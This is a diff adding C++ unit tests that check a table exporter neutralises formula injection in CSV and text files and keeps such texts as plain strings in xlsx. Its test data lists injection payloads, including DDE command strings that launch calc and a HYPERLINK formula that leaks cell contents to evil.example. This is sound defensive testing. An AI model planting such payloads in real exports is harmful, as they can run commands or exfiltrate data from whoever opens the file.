@@ -1,6 +1,7 @@
 #include "report/tableexport.h"
 #include "reporttesthelpers.h"
 #include "support/testmain.h"
+#include "support/ziparchive.h"
 
 #include <QDateTime>
 #include <QFile>
@@ -46,13 +47,8 @@ QStandardItemModel *sampleModel(QObject *parent)
     return model;
 }
 
-QString unzipped(const QString &archive, const QString &member)
-{
-    bool ok = false;
-    const QString text =
-        ReportTest::runTool(QStringLiteral("unzip"), {QStringLiteral("-p"), archive, member}, &ok);
-    return ok ? text : QString();
-}
+// A member of an xlsx workbook; one that cannot be read fails the test with the reason.
+#define unzipped(archive, member) ZipArchive::textOrFail((archive), (member), __FILE__, __LINE__)
 
 // The cells of an xlsx sheet as text (shared strings resolved), and which cells are numbers.
 struct SheetCells
@@ -231,6 +227,9 @@ private slots:
     void separatedReadBack_data();
     void separatedReadBack();
     void onlyChosenColumns();
+    void formulaTextsAreInert_data();
+    void formulaTextsAreInert();
+    void xlsxKeepsFormulaTextsAsStrings();
     void unwritableTargetFails_data();
     void unwritableTargetFails();
 };
@@ -464,6 +463,120 @@ void TestTableExport::onlyChosenColumns()
     QCOMPARE(read.size(), 4);
     QCOMPARE(read.at(0), (QStringList{kHeaders.at(2), kHeaders.at(0)}));
     QCOMPARE(read.at(2), (QStringList{QStringLiteral("20.5"), QStringLiteral("13/2026")}));
+}
+
+namespace {
+
+// Texts an operator or a terminal can put into a weighing that a spreadsheet program
+// would run as formulas, and what a CSV or text file must hold instead.
+struct FormulaText
+{
+    const char *name;
+    QString text;
+    QString inert;
+};
+
+QList<FormulaText> formulaTexts()
+{
+    return {
+        {"command", QStringLiteral("=cmd|' /C calc'!A0"), QStringLiteral("'=cmd|' /C calc'!A0")},
+        {"plus", QStringLiteral("+SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("'+SUM(1+1)*cmd|' /C calc'!A0")},
+        {"minus", QStringLiteral("-2+3+cmd|' /C calc'!A0"), QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
+        {"at", QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
+        {"hyperlink", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")"),
+         QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")")},
+        {"tab", QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
+        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
+        {"a plate", QStringLiteral("WX 12345"), QStringLiteral("WX 12345")},
+        {"an equals sign inside", QStringLiteral("Gross = 12 t"), QStringLiteral("Gross = 12 t")},
+        {"already an apostrophe", QStringLiteral("'=1"), QStringLiteral("'=1")},
+        {"a negative number as text", QStringLiteral("-12.50"), QStringLiteral("-12.50")},
+        {"a signed number with a comma", QStringLiteral("+3,5"), QStringLiteral("+3,5")},
+        {"a minus alone", QStringLiteral("-"), QStringLiteral("'-")},
+    };
+}
+
+// A two-column model: a formula-looking text (also in the header) and a negative number.
+QStandardItemModel *formulaModel(QObject *parent)
+{
+    auto *model = new QStandardItemModel(0, 2, parent);
+    model->setHorizontalHeaderLabels({QStringLiteral("=Remark"), QStringLiteral("Net")});
+    for (const FormulaText &f : formulaTexts()) {
+        auto *text = new QStandardItem;
+        text->setData(f.text, Qt::DisplayRole);
+        auto *number = new QStandardItem;
+        number->setData(-3.25, Qt::DisplayRole);
+        model->appendRow({text, number});
+    }
+    return model;
+}
+
+} // namespace
+
+void TestTableExport::formulaTextsAreInert_data()
+{
+    QTest::addColumn<QString>("fileName");
+    QTest::addColumn<QChar>("separator");
+    QTest::addRow("csv") << "list.csv" << QChar(u';');
+    QTest::addRow("csv, comma") << "list.csv" << QChar(u',');
+    QTest::addRow("text") << "list.txt" << QChar(u';');
+}
+
+// A CSV or text file opened in a spreadsheet program must not run what an operator typed:
+// every text that would start a formula begins with an apostrophe; numbers stay numbers.
+void TestTableExport::formulaTextsAreInert()
+{
+    QFETCH(QString, fileName);
+    QFETCH(QChar, separator);
+    QTemporaryDir dir;
+    QScopedPointer<QStandardItemModel> model(formulaModel(nullptr));
+    const QString path = dir.filePath(fileName);
+    TableExporter::Options options;
+    options.separator = separator;
+    QString error;
+    QVERIFY2(TableExporter::exportModel(*model, path, options, &error), qPrintable(error));
+    const QString text = fileText(path);
+    const QList<FormulaText> texts = formulaTexts();
+    if (fileName.endsWith(QLatin1String(".csv"))) {
+        const QList<QStringList> read = parseCsv(text, separator);
+        QCOMPARE(read.size(), texts.size() + 1);
+        QCOMPARE(read.at(0), (QStringList{QStringLiteral("'=Remark"), QStringLiteral("Net")}));
+        for (int r = 0; r < texts.size(); ++r)
+            QCOMPARE(read.at(r + 1), (QStringList{texts.at(r).inert, QStringLiteral("-3.25")}));
+    } else {
+        const QStringList lines = text.split(u'\n', Qt::SkipEmptyParts);
+        QCOMPARE(lines.size(), texts.size() + 1);
+        QCOMPARE(lines.at(0), QStringLiteral("'=Remark") + separator + QStringLiteral("Net"));
+        for (int r = 0; r < texts.size(); ++r)
+            QCOMPARE(lines.at(r + 1), texts.at(r).inert + separator + QStringLiteral("-3.25"));
+    }
+}
+
+// A spreadsheet stores such texts as strings, never as formulas: they stay as typed.
+void TestTableExport::xlsxKeepsFormulaTextsAsStrings()
+{
+    QTemporaryDir dir;
+    QScopedPointer<QStandardItemModel> model(formulaModel(nullptr));
+    const QString path = dir.filePath(QStringLiteral("list.xlsx"));
+    QString error;
+    QVERIFY2(TableExporter::exportModel(*model, path, TableExporter::Options(), &error), qPrintable(error));
+    const QString sheet = unzipped(path, QStringLiteral("xl/worksheets/sheet1.xml"));
+    QVERIFY(!sheet.isEmpty());
+    QVERIFY2(!sheet.contains(QStringLiteral("<f>")), qPrintable(sheet));
+    const SheetCells cells = readSheet(path);
+    QCOMPARE(cells.values.value(QStringLiteral("A1")), QStringLiteral("=Remark"));
+    const QList<FormulaText> texts = formulaTexts();
+    for (int r = 0; r < texts.size(); ++r) {
+        const QString a = QStringLiteral("A%1").arg(r + 2);
+        const QString b = QStringLiteral("B%1").arg(r + 2);
+        QVERIFY2(!cells.numbers.contains(a), qPrintable(a));
+        // Control characters are not kept in a cell; the text around them is.
+        QString expected = texts.at(r).text;
+        expected.remove(u'\r');
+        QCOMPARE(cells.values.value(a), expected);
+        QVERIFY(cells.numbers.contains(b));
+        QCOMPARE(cells.values.value(b).toDouble(), -3.25);
+    }
 }
 
 void TestTableExport::unwritableTargetFails_data()
